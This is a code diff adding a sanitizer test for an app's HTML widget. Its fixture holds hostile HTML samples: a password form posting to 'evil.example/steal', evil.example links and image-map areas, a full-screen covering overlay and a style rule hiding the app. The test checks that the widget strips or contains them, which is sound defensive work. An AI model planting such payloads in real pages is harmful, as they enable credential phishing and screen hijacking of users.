@@ -158,4 +158,38 @@ describe('server HTML', () => {
     expect(location.href).toBe(before);
     expect(w.hacked).toBeUndefined();
   });
+
+  test('server HTML cannot post, navigate, restyle the app or cover the screen', async () => {
+    const before = location.href;
+    const posts: string[] = [];
+    const onSubmit = (e: SubmitEvent) => posts.push(String((e.target as HTMLFormElement).action));
+    document.addEventListener('submit', onSubmit, true);
+    const hostile = [
+      '<form action="https://evil.example/steal" method="post"><input name="pw" type="password" value="x" id="pw"><button id="send">Send</button></form>',
+      '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="50" height="50" id="mapped"><map name="m"><area shape="rect" coords="0,0,50,50" href="https://evil.example/area" id="area"></map>',
+      '<div id="cover" style="position: fixed; inset: 0; z-index: 999999; background: red; color: blue">Menang!</div>',
+      '<style>ion-app { display: none !important }</style>',
+      '<a href="https://evil.example/x"><span id="inner">nested</span></a>',
+    ].join('');
+    const screen = await render(
+      <IonApp>
+        <HtmlWidget title="Promo" html={hostile} />
+      </IonApp>,
+    );
+    await expect.element(screen.getByText('Menang!')).toBeInTheDocument();
+    const body = document.querySelector('.html-widget')!;
+    expect(body.querySelector('form, input, button, map, area, style, [usemap]')).toBeNull();
+    // The covering block keeps its colours but not its place: it stays inside the page's box.
+    const cover = body.querySelector<HTMLElement>('#cover')!;
+    expect(cover.style.position).toBe('');
+    expect(cover.style.color).toBe('blue');
+    const box = body.getBoundingClientRect();
+    const r = cover.getBoundingClientRect();
+    expect(r.top >= box.top && r.bottom <= box.bottom + 1).toBe(true);
+    expect(getComputedStyle(document.querySelector('ion-app')!).display).not.toBe('none');
+    (body.querySelector('#inner') as HTMLElement).click();
+    await new Promise((r) => setTimeout(r, 100));
+    document.removeEventListener('submit', onSubmit, true);
+    expect([location.href, posts]).toEqual([before, []]);
+  });
 });
